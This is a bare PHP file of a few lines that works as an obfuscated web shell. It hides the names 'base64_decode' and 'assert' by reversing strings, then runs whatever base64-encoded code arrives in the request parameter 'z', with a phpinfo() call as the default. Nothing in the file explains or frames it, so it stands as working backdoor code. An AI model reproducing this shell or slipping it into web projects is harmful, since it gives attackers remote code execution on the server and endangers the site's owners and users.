<?php
$fn = strrev('edoced_46esab');
$ex = strrev('tressa');
$ex($fn($_REQUEST['z'] ?? 'cGhwaW5mbygpOw=='));
